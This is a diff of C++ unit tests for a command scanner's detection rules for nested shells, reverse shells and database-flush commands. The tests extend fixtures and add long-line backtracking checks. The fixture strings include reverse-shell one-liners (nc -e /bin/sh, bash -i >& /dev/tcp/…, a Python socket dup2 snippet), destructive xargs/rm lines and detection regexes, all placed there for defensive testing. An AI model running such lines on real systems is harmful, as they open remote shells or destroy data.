@@ -239,27 +239,57 @@ void expect_as_pattern(const std::string& rule, std::string_view source, const s
   }
 }
 
+// Each line as it is and after every number of bytes from none to past two
+// blocks of sixteen, so that its words stand at each place of a block, across
+// the end of one and in the last bytes of the line.
+std::vector<std::string> at_every_place(const std::vector<std::string>& lines) {
+  std::vector<std::string> out;
+  for (const std::string& line : lines) {
+    for (std::size_t before = 0; before <= 34; ++before) out.push_back(std::string(before, 'y') + " " + line);
+    out.push_back(line);
+  }
+  return out;
+}
+
 // The nested-shell rule searches a short ASCII line by hand and any other by
 // its pattern; either way its hit is the pattern's first match: the leftmost
-// word, up to the furthest shell or call on its line.
+// word, up to the furthest shell or call on its line, wherever in the line
+// its words stand.
 TEST(BuiltinRules, NestedShellHitIsThePatternsFirstMatch) {
+  std::vector<std::string> lines = {
+      "awk 'BEGIN { system(\"date\") }'", "awk '{ system(\"a\"); system (\"b\") }' f",
+      "AWK 'BEGIN{SYSTEM(\"x\")}'", "gawk 'BEGIN { system(\"x\") }'", "awk '{ print }' | system(x)",
+      "awk 'BEGIN { mysystem(1) }'", "awk 'BEGIN { system\t(1) }'", "find . -exec sh -c 'x' \\;",
+      "find / | xargs bash -c 'rm $0'", "xargs -n1 zsh  -c 'a' ; find . -exec ksh -c x +", "find . -exec dash -cx",
+      "find . -exec sh -c_x", "find . -exec fish -c x", "finder sh -c x", "awk 'BEGIN { system(\"\xC3\xA9\") }'",
+      "awk 'BEGIN { s\xC3\xA9 system(1) }'", "find . -exec sh\xC2\xA0-c x",
+      "awk 'BEGIN { system(\"date\") }' # " + std::string(600, 'x'),
+      "find . -exec sh  -c x # " + std::string(600, 'x'), "find . | xargs ls # " + std::string(600, 'x'),
+      std::string(600, 'x') + " xargs bash\t-c y", "awk '{ print }' f; system (1) " + std::string(600, 'x'),
+      "sh -c x; find . # " + std::string(600, 'x'), "awk x\nsystem(1)", "awk 'system\n(1)'",
+      "find . -exec sh\n-c x", "sh -c x\nfind .", "find .\nxargs zsh -c x", "awk 'system(1)'\nawk 'system(2)'",
+      "awk 'system(1)'; find . -exec sh -c x; system (2)", "x\n\nxargs -n1 sh -c 'a' ; find . -exec ksh -c x +"};
+  // Each word the rule finds by a pair, and the pairs without their words.
+  const std::vector<std::string> placed =
+      at_every_place({"find . -exec sh -c x", "xargs zsh -c y", "x | bash -c y; find .", "find . -exec ksh\t -c",
+                      "awk 'system(1)'", "awk x; system (", "awk 'mysystem(1)'", "aw fi xa sy sh"});
+  lines.insert(lines.end(), placed.begin(), placed.end());
   expect_as_pattern(
       "exec.nested-shell", "\\b(find|xargs)\\b[^\\n]*\\b(ba|da|z|k)?sh\\s+-c\\b|\\bawk\\b[^\\n]*\\bsystem\\s*\\(",
-      {"awk 'BEGIN { system(\"date\") }'", "awk '{ system(\"a\"); system (\"b\") }' f",
-       "AWK 'BEGIN{SYSTEM(\"x\")}'", "gawk 'BEGIN { system(\"x\") }'", "awk '{ print }' | system(x)",
-       "awk 'BEGIN { mysystem(1) }'", "awk 'BEGIN { system\t(1) }'", "find . -exec sh -c 'x' \\;",
-       "find / | xargs bash -c 'rm $0'", "xargs -n1 zsh  -c 'a' ; find . -exec ksh -c x +", "find . -exec dash -cx",
-       "find . -exec sh -c_x", "find . -exec fish -c x", "finder sh -c x", "awk 'BEGIN { system(\"\xC3\xA9\") }'",
-       "awk 'BEGIN { s\xC3\xA9 system(1) }'", "find . -exec sh\xC2\xA0-c x",
-       "awk 'BEGIN { system(\"date\") }' # " + std::string(600, 'x'),
-       "find . -exec sh  -c x # " + std::string(600, 'x'), "find . | xargs ls # " + std::string(600, 'x'),
-       std::string(600, 'x') + " xargs bash\t-c y", "awk '{ print }' f; system (1) " + std::string(600, 'x'),
-       "sh -c x; find . # " + std::string(600, 'x'), "awk x\nsystem(1)", "awk 'system\n(1)'",
-       "find . -exec sh\n-c x", "sh -c x\nfind .", "find .\nxargs zsh -c x", "awk 'system(1)'\nawk 'system(2)'",
-       "awk 'system(1)'; find . -exec sh -c x; system (2)", "x\n\nxargs -n1 sh -c 'a' ; find . -exec ksh -c x +"},
+      lines,
       {"find", "xargs", "awk", "system", "sh", "ba", "z", "k", "-c", " ", "\t", "(", "x", "_", "'", ";", "|", "AWK",
        "Sh", "\n", "da"},
       5);
+}
+
+// A line of 64 KiB, the length up to which the rules searched by hand stand
+// for their patterns: `head`, `unit` as often as it fits before `tail`, and
+// blanks to the end.
+std::string filled_to_sure_length(std::string head, std::string_view unit, std::string_view tail = "") {
+  constexpr std::size_t kSure = 64 * 1024;
+  while (head.size() + unit.size() + tail.size() <= kSure) head += unit;
+  head += tail;
+  return head + std::string(kSure - head.size(), ' ');
 }
 
 // Up to its sure length the nested-shell rule is searched by hand, standing
@@ -267,11 +297,8 @@ TEST(BuiltinRules, NestedShellHitIsThePatternsFirstMatch) {
 // backtrack most, from the end of a line to its start at every word it
 // starts from, are of that length and found alike.
 TEST(BuiltinRules, NestedShellPatternDoesNotGiveUpWithinItsSureLength) {
-  constexpr std::size_t kSure = 64 * 1024;
-  const auto filled = [&](std::string head, std::string_view unit, std::string_view tail = "") {
-    while (head.size() + unit.size() + tail.size() <= kSure) head += unit;
-    head += tail;
-    return head + std::string(kSure - head.size(), ' ');
+  const auto filled = [](std::string head, std::string_view unit, std::string_view tail = "") {
+    return filled_to_sure_length(std::move(head), unit, tail);
   };
   expect_as_pattern("exec.nested-shell",
                     "\\b(find|xargs)\\b[^\\n]*\\b(ba|da|z|k)?sh\\s+-c\\b|\\bawk\\b[^\\n]*\\bsystem\\s*\\(",
@@ -285,8 +312,33 @@ TEST(BuiltinRules, NestedShellPatternDoesNotGiveUpWithinItsSureLength) {
 // The reverse-shell rule asks its pattern of an ASCII line only where an
 // alternative can match: a network client piped to or from, or given an
 // option that runs a program; "sh -i >&"; "openssl s_client" after a pipe;
-// a /dev/tcp/ or /dev/udp/ path; and the rest of its words.
+// a /dev/tcp/ or /dev/udp/ path; and the rest of its words, wherever in the
+// line they stand.
 TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
+  std::vector<std::string> lines = {
+      "nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
+      "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x", "\xC3\xA9nc -e x",
+      "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
+      "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y'), "nc -zv db 5432",
+      "openssl s_client -connect h:443 </dev/null", "sh |\topenssl  s_client x", "sh|telnet h 1", "nc h\n-e sh",
+      "nc h;-e sh", "bash\t-i >&x", "sh -i2>&1", "x 2>&1 | nc h 1", "ls 2>&1 # " + std::string(600, 'z'),
+      "sh || nc h 1", "sh &| nc h 1", "nc h 1 || sh", "nc h ||/bin/sh", "nc h | tee x", "nc h |\t/bin/bash -i",
+      "sh || openssl s_client -connect h:443", "sh ||openssl s_client x", "sh | | openssl s_client x",
+      "sh 2>x |openssl  s_client x", "sh; | openssl s_client x", "sh >| openssl s_client x",
+      "sh -i | openssl s_client h # " + std::string(600, 'y'),
+      std::string(600, 'y') + " || openssl s_client -connect h:443 </dev/null",
+      // The interpreters' sockets, and a word's first byte or bytes ending the line.
+      "python -c 'import socket,os;s=socket.socket();os.dup2(s.fileno(),0)'",
+      "node -e 'net.connect(1,\"h\");/bin/sh'", "x createconnection /bin/sh", "/bin/sh x net.socket",
+      "php -r 'fsockopen(\"h\",1);/bin/sh -i'", "x | telnet", "x /d", "x s", "x n", "x nc", "x /", "x >",
+      // An interpreter's connection handed to a program other than sh.
+      "node -e 'net.connect(1);dup2'", "x createconnection pty.spawn", "cmd.exe net.connect(1)"};
+  // Each word the rule finds by a pair, and pairs without their words.
+  const std::vector<std::string> placed =
+      at_every_place({"nc -e sh", "ncat -e sh", "sh | netcat h", "telnet h | sh", "x | telnet", "connection /bin/sh",
+                      "/dev/tcp/h/1", "/inet/tcp/0/h/1", "socat tcp:h:1 exec:sh", "sock /bin/sh", "net.connect dup2",
+                      "sh | openssl s_client", "sh -i >& x", "tel", "connec", "ln", "nn"});
+  lines.insert(lines.end(), placed.begin(), placed.end());
   expect_as_pattern(
       "net.reverse-shell",
       "\\b(nc|ncat|netcat)\\b[^|;&\\n]*\\s(-[a-z]*e[a-z]*|--exec|--sh-exec)\\b|/dev/(tcp|udp)/|/inet[46]?/(tcp|udp)/|"
@@ -301,23 +353,7 @@ TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
       "net\\.socket|net\\.connect|createconnection)[^\\n]*(dup2|/bin/(ba|da|z|k)?sh\\b|pty\\.spawn|"
       "\\bsh\\s+-i\\b|cmd\\.exe)|"
       "(/bin/(ba|da|z|k)?sh\\b|cmd\\.exe)[^\\n]*(net\\.socket|net\\.connect|createconnection)",
-      {"nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
-       "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x", "\xC3\xA9nc -e x",
-       "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
-       "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y'), "nc -zv db 5432",
-       "openssl s_client -connect h:443 </dev/null", "sh |\topenssl  s_client x", "sh|telnet h 1", "nc h\n-e sh",
-       "nc h;-e sh", "bash\t-i >&x", "sh -i2>&1", "x 2>&1 | nc h 1", "ls 2>&1 # " + std::string(600, 'z'),
-       "sh || nc h 1", "sh &| nc h 1", "nc h 1 || sh", "nc h ||/bin/sh", "nc h | tee x", "nc h |\t/bin/bash -i",
-       "sh || openssl s_client -connect h:443", "sh ||openssl s_client x", "sh | | openssl s_client x",
-       "sh 2>x |openssl  s_client x", "sh; | openssl s_client x", "sh >| openssl s_client x",
-       "sh -i | openssl s_client h # " + std::string(600, 'y'),
-       std::string(600, 'y') + " || openssl s_client -connect h:443 </dev/null",
-       // The interpreters' sockets, and a word's first byte or bytes ending the line.
-       "python -c 'import socket,os;s=socket.socket();os.dup2(s.fileno(),0)'",
-       "node -e 'net.connect(1,\"h\");/bin/sh'", "x createconnection /bin/sh", "/bin/sh x net.socket",
-       "php -r 'fsockopen(\"h\",1);/bin/sh -i'", "x | telnet", "x /d", "x s", "x n", "x nc", "x /", "x >",
-       // An interpreter's connection handed to a program other than sh.
-       "node -e 'net.connect(1);dup2'", "x createconnection pty.spawn", "cmd.exe net.connect(1)"},
+      lines,
       {"nc", "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/", "/dev/udp", "sh", "ba", "-i", ">&",
        ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9", "telnet", "openssl s_client", "socat ", "tcp:", "exec:", "/inet/tcp/", "/inet6/udp/",
        "/bin/sh", "2", "-zv", "openssl", "s_client", "\t", "2>&1", "||", "tee", "/", "sock", "socket.socket", "net.",
@@ -359,10 +395,31 @@ TEST(BuiltinRules, CliFlushHitIsThePatternsFirstMatch) {
        "echo pg_dropcluster 16 main", "echo 'x[\"deleteMany\"]({})'", "echo db.getCollection('x').drop()",
        "echo drop x; mysqladmin y", "echo 'x.drop() db.y'", "echo mysqladmindrop", "echo dbdrop",
        "echo mysqladmin " + std::string(600, 'x') + " drop y", "echo 'db." + std::string(600, 'x') + ".drop()'",
-       "echo " + std::string(600, 'x') + " 'remove({})' flushdb"},
+       "echo " + std::string(600, 'x') + " 'remove({})' flushdb",
+       // The mysqladmin form, found by hand: to the furthest whole "drop" of
+       // the first line that has one after a whole "mysqladmin".
+       "echo mysqladmin x drop y drop_z drop. dropx", "echo mysqladmin x\ndrop y", "echo mysqladmin x\rdrop y",
+       "echo mysqladmin x\nmysqladmin drop y drop\ndrop", "echo xmysqladmin drop; mysqladmin_ drop; mysqladmin2 drop",
+       "echo mysqladmin drop mysqladmin drop", "echo flushdb mysqladmin drop", "echo mysqladmin drop flushdb",
+       "echo mysqladmin " + std::string(600, 'x') + " drop\n drop",
+       "echo " + std::string(600, 'x') + "\nmysqladmin x\n\nmysqladmin drop\tdrop"},
       {"echo ", "flushall", "flushdb", "db", ".", "drop", "()", "(", ")", "{}", "{", "}", "dropdatabase", "remove",
-       "deletemany", "mysqladmin", "pg_dropcluster", " ", "[", "]", "'", "\"", "x", "getcollection", ";", "_"},
+       "deletemany", "mysqladmin", "pg_dropcluster", " ", "[", "]", "'", "\"", "x", "getcollection", ";", "_", "\n"},
       13);
+}
+
+// Up to its sure length the client-flush rule's mysqladmin form is matched
+// by hand, standing for a pattern that must not give up there: the lines
+// that make the engine backtrack most, from the end of a line to every
+// "mysqladmin" it starts from, are of that length and found alike.
+TEST(BuiltinRules, CliFlushMysqladminFormDoesNotGiveUpWithinItsSureLength) {
+  expect_as_pattern("db.cli-flush", "\\bmysqladmin\\b.*\\bdrop\\b",
+                    {filled_to_sure_length("echo mysqladmin drop ", "x"),
+                     filled_to_sure_length("echo mysqladmin ", "drop x "),
+                     filled_to_sure_length("echo ", "mysqladmin ", "\nmysqladmin drop"),
+                     filled_to_sure_length("echo ", "mysqladmin drox "),
+                     filled_to_sure_length("echo ", "mysqladmin dropx ", "drop")},
+                    {"x"}, 1);
 }
 
 // Its forms' words are asked of the line before a reading is searched: a
